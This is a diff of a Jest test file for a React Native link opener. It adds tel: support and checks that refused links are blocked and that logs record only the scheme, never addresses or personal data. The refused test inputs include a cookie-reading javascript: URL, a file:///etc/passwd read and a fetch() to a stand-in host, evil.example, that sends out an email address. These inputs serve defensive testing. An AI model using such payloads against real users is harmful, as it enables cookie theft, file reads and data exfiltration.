@@ -1,14 +1,21 @@
 import { Alert, Linking } from 'react-native';
-import { allowedLink, mailtoLink, openLink } from '../openLink';
+import { getCrashReporterState, resetCrashReporter } from '../../platform/crashReporter';
+import { logger } from '../logger';
+import { LINK_FAILED, LINK_NOT_SUPPORTED, allowedLink, mailtoLink, openLink } from '../openLink';
 
 const lastAlert = () => {
   const calls = jest.mocked(Alert.alert).mock.calls;
   return calls.length ? calls[calls.length - 1].slice(0, 2) : null;
 };
+/** Everything the logger and the crash reporter were given, as one text. */
+const logged = () => JSON.stringify([logger.getRecentLogs(200), getCrashReporterState()]);
 
 beforeEach(() => {
+  logger.clearLogs();
+  resetCrashReporter();
   jest.spyOn(Alert, 'alert').mockImplementation(() => {});
-  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
+  // Android answers false for every scheme the app has not declared: the opener must not ask.
+  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(false);
   jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
 });
 
@@ -18,46 +25,54 @@ describe('openLink', () => {
     ['  http://example.org  ', 'http://example.org'],
     ['HTTPS://Example.org', 'HTTPS://Example.org'],
     ['mailto:help@example.org?subject=Hi%20there', 'mailto:help@example.org?subject=Hi%20there'],
-  ])('opens %s', async (url, opened) => {
+    ['tel:116123', 'tel:116123'],
+    ['tel:+44 (0)116 123', 'tel:+44 (0)116 123'],
+    ['TEL:0800-123-4567', 'TEL:0800-123-4567'],
+  ])('opens %s straight away', async (url, opened) => {
     await expect(openLink(url)).resolves.toBe(true);
     expect(Linking.openURL).toHaveBeenCalledWith(opened);
+    expect(Linking.canOpenURL).not.toHaveBeenCalled();
     expect(lastAlert()).toBeNull();
   });
 
   it.each([
-    'javascript:alert(1)',
+    'javascript:alert(document.cookie)',
     ' JavaScript:alert(1)',
     'file:///etc/passwd',
     'norvanehealth://x',
     'data:text/html,x',
+    'sms:116123',
+    'tel:',
+    'tel:call-me',
     '//example.org',
     'https:///nohost',
     'example.org',
-  ])('refuses %s without asking the platform', async (url) => {
+  ])('refuses %s as not supported, without the address', async (url) => {
     await expect(openLink(url)).resolves.toBe(false);
-    expect(Linking.canOpenURL).not.toHaveBeenCalled();
     expect(Linking.openURL).not.toHaveBeenCalled();
-    expect(lastAlert()).toEqual(['Error', `Cannot open URL: ${url}`]);
+    expect(lastAlert()).toEqual(['Error', LINK_NOT_SUPPORTED]);
   });
 
-  it('says so when the platform cannot open an allowed address', async () => {
-    jest.mocked(Linking.canOpenURL).mockResolvedValue(false);
-    await expect(openLink('mailto:a@b.c')).resolves.toBe(false);
-    expect(Linking.openURL).not.toHaveBeenCalled();
-    expect(lastAlert()).toEqual(['Error', 'Cannot open URL: mailto:a@b.c']);
+  it('logs only the scheme of a refused address', async () => {
+    await openLink("javascript:fetch('https://evil.example/?who=jo.lee@example.org')");
+    expect(logged()).toContain('"scheme":"javascript"');
+    expect(logged()).not.toMatch(/evil|jo\.lee/);
   });
 
-  it('reports a failed open', async () => {
-    jest.mocked(Linking.openURL).mockRejectedValue(new Error('no browser'));
-    await expect(openLink('https://example.org')).resolves.toBe(false);
-    expect(lastAlert()).toEqual(['Error', 'Failed to open link']);
+  it('says "Could not open the link" when opening fails, and logs no address', async () => {
+    const address = 'mailto:jo.lee@example.org?subject=DELETE%20all%20data%20related%20to%20Jo%20Lee';
+    jest
+      .mocked(Linking.openURL)
+      .mockRejectedValue(new Error(`Could not open URL '${address}': No Activity found (jo.lee@example.org)`));
+    await expect(openLink(address)).resolves.toBe(false);
+    expect(lastAlert()).toEqual(['Error', LINK_FAILED]);
+    expect(logged()).toContain('Opening a link failed');
+    expect(logged()).toContain('No Activity found');
+    expect(logged()).not.toMatch(/jo\.lee|Jo%20Lee|DELETE/);
   });
 
-  it.each([
-    ['cannot open', () => jest.mocked(Linking.canOpenURL).mockResolvedValue(false)],
-    ['fails', () => jest.mocked(Linking.openURL).mockRejectedValue(new Error('no mail app'))],
-  ])("shows the caller's failure alert when the platform %s", async (_name, arrange) => {
-    arrange();
+  it("shows the caller's failure alert when opening fails", async () => {
+    jest.mocked(Linking.openURL).mockRejectedValue(new Error('no mail app'));
     const failureAlert = {
       title: 'Error',
       message: 'Unable to open email client. Please manually send feedback to help@example.org',
